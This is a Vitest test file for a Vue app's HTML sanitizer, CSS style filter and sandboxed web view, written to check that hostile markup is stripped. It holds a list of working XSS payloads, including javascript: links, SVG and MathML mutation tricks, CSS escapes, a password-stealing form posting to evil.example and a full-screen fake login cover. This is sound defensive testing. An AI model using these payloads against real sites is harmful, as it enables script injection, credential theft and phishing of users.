// @vitest-environment jsdom
// DOMPurify needs a complete DOM; happy-dom lets markup through unsanitized.
import { afterEach, describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import { safeStyle, sanitizeHtml } from './richtext'
import RichText from './RichText.vue'
import { isSecureWebUrl, isWebUrl, WEB_VIEW_SANDBOX } from './webview'
import WebView from './WebView.vue'

// The sanitizer reads the picture origins from the environment on each call, so a host stubbed in
// one test would otherwise be accepted in the next.
afterEach(() => vi.unstubAllEnvs())

/**
 * Upper case because tagName is so for HTML elements. SVG and MathML elements keep lower case, so
 * even an SVG link is reported as a foreign tag. The list is written out apart from the
 * sanitizer's own, so a tag newly allowed there must be added here before a test may output it.
 */
const ALLOWED = new Set(['A', 'ABBR', 'B', 'BLOCKQUOTE', 'BR', 'CAPTION', 'CODE', 'COL', 'COLGROUP', 'DD', 'DEL', 'DIV', 'DL', 'DT', 'EM',
  'FIGCAPTION', 'FIGURE', 'FONT', 'H1', 'H2', 'H3', 'H4', 'H5', 'H6', 'HR', 'I', 'IMG', 'INS', 'LI', 'MARK', 'OL', 'P', 'PRE', 'Q', 'S',
  'SMALL', 'SPAN', 'STRONG', 'SUB', 'SUP', 'TABLE', 'TBODY', 'TD', 'TFOOT', 'TH', 'THEAD', 'TR', 'U', 'UL'])

/** What in the markup could still run, load or cover the screen once the browser reads it. */
function dangers(html: string): string[] {
  // Parsing the result judges the elements a browser would build, not the look of the text.
  const box = document.createElement('div')
  box.innerHTML = html
  const out: string[] = []
  for (const el of box.querySelectorAll('*')) {
    if (!ALLOWED.has(el.tagName)) out.push(`tag ${el.tagName}`)
    for (const { name, value } of el.attributes) {
      // Matches by prefix, so an event handler attribute is reported whatever its event.
      if (/^on/i.test(name)) out.push(`handler ${name}`)
      // the browser drops tabs and line breaks inside an address
      const address = value.replace(/\s/g, '')
      // Relative addresses have no scheme and pass. With whitespace removed, "java\tscript:" reads
      // as "javascript:" and is seen as one.
      const scheme = /^[a-z][a-z0-9+.-]*:/i.test(address)
      // A scheme must be http, https or one of the listed bitmap data types; "data:text/html" is
      // reported.
      if (/^(href|src)$/i.test(name) && scheme && !/^(https?:|data:image\/(png|jpe?g|gif|webp);)/i.test(address)) out.push(`${name}=${value}`)
      // These attributes are reported by name alone, whatever their value.
      if (/^(action|formaction|xlink:href|srcdoc|background|poster|data)$/i.test(name)) out.push(`${name}=${value}`)
      // A backslash counts as well, since a CSS escape can spell any of the other words.
      if (name === 'style' && /position|z-index|url|expression|import|\\|v[wh]\b/i.test(value)) out.push(`style ${value}`)
    }
  }
  return out
}

// What a hostile editor or a tampered answer may put in a description, an agreement or a message body.
const PAYLOADS: [string, string][] = [
  ['script tag', '<p>好</p><script>window.__xss=1</script>'],
  ['script with a source', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
  ['picture error handler', '<img src=x onerror="window.__xss=1">'],
  ['handler without quotes', '<div onmouseover=window.__xss=1>t</div>'],
  ['details toggle', '<details open ontoggle="window.__xss=1"><summary>x</summary></details>'],
  ['body load', '<body onload="window.__xss=1">'],
  ['autofocus field', '<input autofocus onfocus="window.__xss=1">'],
  ['video source', '<video><source onerror="window.__xss=1"></video>'],
  ['javascript link', '<a href="javascript:window.__xss=1">x</a>'],
  ['javascript link, mixed case and spaces', '<a href="  JaVaScRiPt:window.__xss=1">x</a>'],
  ['javascript link, entities', '<a href="&#106;avascript&#58;window.__xss=1">x</a>'],
  ['javascript link, tab inside', '<a href="java\tscript:window.__xss=1">x</a>'],
  ['data page link', '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==">x</a>'],
  ['javascript picture', '<img src="javascript:window.__xss=1">'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['svg load', '<svg onload="window.__xss=1"></svg>'],
  ['svg script', '<svg><script>window.__xss=1</script></svg>'],
  ['svg link', '<svg><a xlink:href="javascript:window.__xss=1"><text>x</text></a></svg>'],
  ['svg animate', '<svg><animate onbegin="window.__xss=1" attributeName="x" dur="1s"/></svg>'],
  ['svg foreign object', '<svg><foreignObject><img src=x onerror="window.__xss=1"></foreignObject></svg>'],
  ['math link', '<math href="javascript:window.__xss=1"><mi>x</mi></math>'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">'],
  ['form namespace confusion', '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__xss=1">'],
  ['noscript title', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">'],
  ['comment break-out', '<!--<img src="--><img src=x onerror=window.__xss=1//">'],
  ['template', '<template><img src=x onerror="window.__xss=1"></template>'],
  ['frame with a document', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>'],
  ['frame', '<iframe src="javascript:parent.__xss=1"></iframe>'],
  ['object', '<object data="javascript:window.__xss=1"></object>'],
  ['embed', '<embed src="data:text/html,<script>window.__xss=1</script>">'],
  ['style expression', '<div style="width:expression(window.__xss=1)">t</div>'],
  ['style url javascript', '<div style="background:url(javascript:window.__xss=1)">t</div>'],
  ['style escape', '<div style="background:\\75rl(javascript:window.__xss=1)">t</div>'],
  ['style sheet import', '<style>@import "https://evil.example/x.css"; *{color:red}</style><p>t</p>'],
  ['style binding', '<div style="-moz-binding:url(https://evil.example/x.xml#x); behavior:url(x.htc)">t</div>'],
  ['base', '<base href="https://evil.example/"><a href="/x">x</a>'],
  ['refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1">'],
  ['style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['form action', '<form action="https://evil.example/steal"><input name="password"><button>提交</button></form>'],
  ['button form action', '<button formaction="javascript:window.__xss=1">x</button>'],
  ['clobbering', '<img name="getElementById"><form id="app"></form><a id="__xss" href="https://x.example">x</a>'],
  ['full-screen cover', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>'],
  ['shadow cover', '<div style="box-shadow:0 0 0 9999px #000">t</div>'],
]

describe('sanitizeHtml', () => {
  it.each(PAYLOADS)('leaves nothing that runs: %s', (_label, payload) => {
    const html = sanitizeHtml(payload)
    expect(dangers(html)).toEqual([])
    // A search of the raw text backs up the element check, which looks at tags and attributes only
    // and would not see leftovers in text or comments.
    expect(html).not.toMatch(/__xss=|javascript:/i)
    // read again it stays the same: the browser's parse mutates nothing into a live tag
    expect(sanitizeHtml(html)).toBe(html)
  })

  // Exact output, so rewriting shows too: kept styles come back as "color: red" with a space, the
  // parser adds tbody, and an undescribed picture gains an empty alt. In the table row, 300% is
  // over the limit of 100% and 99999 over that of 1500, so both go, while 50% stays.
  it.each([
    ['<p>好<script>alert(1)</script></p>', '<p>好</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png" alt="">'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<iframe src="https://a.example"></iframe><p>t</p>', '<p>t</p>'],
    ['<div style="position:fixed;top:0;color:red">t</div>', '<div style="color: red">t</div>'],
    ['<p style="background:url(https://track.example/p)">t</p>', '<p>t</p>'],
    ['<form action="https://a.example"><input name="p"></form>', ''],
    ['<div class="van-overlay" id="app">t</div>', '<div>t</div>'],
    ['<table width="300%" height="99999"><tr><td width="50%">t</td></tr></table>', '<table><tbody><tr><td width="50%">t</td></tr></tbody></table>'],
  ])('%s', (input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it('keeps formatting and the service\'s pictures, and opens links apart from the app', () => {
    const html = sanitizeHtml('<h2>入住须知</h2><p><strong>14:00</strong>后入住</p><img src="/prod-api/uploads/a.jpg" alt="a"><a href="https://hotel.example/x">详情</a>')
    expect(html).toContain('<h2>入住须知</h2><p><strong>14:00</strong>后入住</p><img src="/prod-api/uploads/a.jpg" alt="a">')
    // target and rel are not in the input: the sanitizer's hook adds them to links with an http or
    // https address.
    expect(html).toContain('<a href="https://hotel.example/x" target="_blank" rel="noopener noreferrer">详情</a>')
  })

  // Each address is resolved against the page and its origin compared, so "pics/a.png" counts as
  // the app's own. A different port is a different origin, and "//host" borrows only the page's
  // scheme. Data pictures have no web origin and are judged by their type: PNG passes, SVG does
  // not.
  it.each([
    ['a path of the service', '/prod-api/assets/mall/a.png', true],
    ['a relative path', 'pics/a.png', true],
    ['the app\'s own origin', `${window.location.origin}/a.png`, true],
    ['an embedded picture', 'data:image/png;base64,iVBORw0KGgo=', true],
    ['another site', 'https://cdn.elsewhere.example/a.jpg', false],
    ['another site, no scheme', '//evil.example/a.png', false],
    ['the same host on another port', 'http://localhost:1/a.png', false],
    ['an embedded drawing', 'data:image/svg+xml,<svg onload=alert(1)>', false],
    ['an embedded page', 'data:text/html,<b>x</b>', false],
  ])('pictures: %s', (_label, src, kept) => {
    // A refused picture goes as a whole, alt text included, and the text around it stays.
    expect(sanitizeHtml(`<p>t<img src="${src}" alt="p"></p>`)).toBe(kept ? `<p>t<img src="${src}" alt="p"></p>` : '<p>t</p>')
  })

  it('lets pictures of the picture host the build names through', () => {
    const src = 'https://img.lanshe.example/a.jpg'
    expect(sanitizeHtml(`<img src="${src}" alt="图">`)).toBe('')
    // The space after the comma checks that entries are trimmed. The purifier was already built by
    // the call above, so this also shows that the origins are worked out anew for each call and
    // not fixed when the hook is added.
    vi.stubEnv('VITE_PICTURE_ORIGINS', 'https://img.lanshe.example, https://cdn2.lanshe.example')
    expect(sanitizeHtml(`<img src="${src}" alt="图">`)).toBe(`<img src="${src}" alt="图">`)
  })

  // Ties the component to the sanitizer: what reaches the page must have been through it.
  it('renders only the sanitized markup', () => {
    const wrapper = mount(RichText, { props: { nodes: '<p onclick="x()">a</p><script>bad()</script>' } })
    expect(wrapper.html()).toContain('<p>a</p>')
    expect(wrapper.html()).not.toMatch(/script|onclick/)
  })
})

describe('safeStyle', () => {
  // Kept declarations are rewritten as "name: value" and joined with "; ", without !important.
  // Values at the edge of the rules are included: 100% is the most a width may have, and
  // letter-spacing may be negative where padding may not.
  it.each([
    ['color:red', 'color: red'],
    ['font-size:14px; line-height:1.7; font-weight:700', 'font-size: 14px; line-height: 1.7; font-weight: 700'],
    ['margin:0 auto;padding:8px 12px;text-align:center', 'margin: 0 auto; padding: 8px 12px; text-align: center'],
    ['width:100%;max-width:750px;height:auto', 'width: 100%; max-width: 750px; height: auto'],
    ['background-color: rgb(255, 0, 0); border: 1px solid #eee', 'background-color: rgb(255, 0, 0); border: 1px solid #eee'],
    ['font-family: "微软雅黑", Arial; color: #333 !important', 'font-family: "微软雅黑", Arial; color: #333'],
    ['letter-spacing: -1px; text-indent: 2em', 'letter-spacing: -1px; text-indent: 2em'],
  ])('keeps formatting: %s', (style, kept) => {
    expect(safeStyle(style)).toBe(kept)
  })

  // Declarations fall for different reasons: the property is not listed (position, transform), the
  // value has a function other than a colour (url, calc), or a size is out of bounds. 200rem is
  // 200 × 16 = 3200 px, over the limit of 1500, and line-height 200 is over 10. In 1e5px the
  // number is read as 1 with the unknown unit "e", which is refused.
  it.each([
    'position:fixed', 'position:absolute;top:0;left:0', 'inset:0', 'z-index:9999', 'transform:scale(10)', 'translate:10px',
    'zoom:50', 'box-shadow:0 0 0 9999px #000', 'outline:9999px solid #000',
    'width:100vw', 'height:100dvh', 'min-height:100vh', 'font-size:50vmax', 'height:5000px', 'width:300%',
    'font-size:200rem', 'height:2000pt', 'font-size:1e5px', 'line-height:200', 'margin-top:-500px', 'padding:-1px',
    'background:url(https://track.example/p)', 'background-image:url(javascript:alert(1))', 'width:expression(alert(1))',
    'background:image-set("https://t.example/a.png" 1x)', 'cursor:url(https://t.example/c.cur),auto', 'width:calc(100vw * 4)',
    'content:"x"', 'display:contents', 'pointer-events:none', 'behavior:url(x.htc)', '-moz-binding:url(x.xml#x)',
  ])('drops %s', (style) => {
    // The appended colour shows that refusal is per declaration: a bad neighbour does not take a
    // good one with it.
    expect(safeStyle(`${style}; color: red`)).toBe('color: red')
  })

  // Here the good colour is lost too. A backslash, a comment opening, a brace or an angle bracket
  // empties the whole style, because splitting at semicolons can no longer be relied on to show
  // what it says.
  it.each(['po\\73ition:fixed;color:red', 'col/**/or:red', 'color:red;}*{position:fixed', 'color:red</style><script>'])('drops a whole style that hides its meaning: %s', (style) => {
    expect(safeStyle(style)).toBe('')
  })
})

describe('web view', () => {
  it.each([
    ['https://hotel.example/page?a=1', true, true],
    ['  HTTPS://hotel.example  ', true, true],
    ['http://127.0.0.1:8080/', true, false],
    ['http://hotel.example/', true, false],
    ['javascript:alert(1)', false, false],
    ['data:text/html,hi', false, false],
    ['file:///etc/passwd', false, false],
    ['http:relative', false, false],
    ['//hotel.example', false, false],
    ['/pages/index/index', false, false],
    ['https://', false, false],
    ['', false, false],
    [null, false, false],
  ])('%s: a web address %s, shown in a web view %s', (url, web, shown) => {
    expect(isWebUrl(url)).toBe(web)
    expect(isSecureWebUrl(url)).toBe(shown)
  })

  it('sandboxes the page apart from the app and sends no referrer', () => {
    const tokens = WEB_VIEW_SANDBOX.split(/\s+/)
    // A framed page of the same origin that holds both tokens could reach its own frame and take
    // the sandbox off, so the two must not appear together; either one alone would pass.
    expect(tokens.includes('allow-scripts') && tokens.includes('allow-same-origin')).toBe(false)
    // These tokens would let the framed page replace the whole app, open blocking dialogs or start
    // downloads.
    expect(tokens.filter((t) => /top-navigation|allow-modals|allow-downloads/.test(t))).toEqual([])
    const frame = mount(WebView, { props: { src: 'https://hotel.example/' } }).find('iframe')
    expect(frame.attributes('src')).toBe('https://hotel.example/')
    expect(frame.attributes('sandbox')).toBe(WEB_VIEW_SANDBOX)
    // Keeps the app's own address from being sent to the framed site.
    expect(frame.attributes('referrerpolicy')).toBe('no-referrer')
  })

  // Each kind of refusal has its own reason: a web address without encryption, another scheme, and
  // an empty address.
  it.each([
    ['http://hotel.example/', '该网页未使用加密连接（http），为保护您的信息安全，仅支持打开 https 网页'],
    ['javascript:alert(1)', '出于安全考虑，仅支持打开 https 网页地址'],
    ['', '页面地址为空'],
  ])('refuses %s and says why', (src, why) => {
    const refused = mount(WebView, { props: { src } })
    // No frame is rendered at all, so the refused address is not requested.
    expect(refused.find('iframe').exists()).toBe(false)
    // The shared heading and the reason are separate pieces of the alert, and text() joins them
    // without a space.
    expect(refused.find('[role="alert"]').text()).toBe(`无法打开此页面${why}`)
  })
})
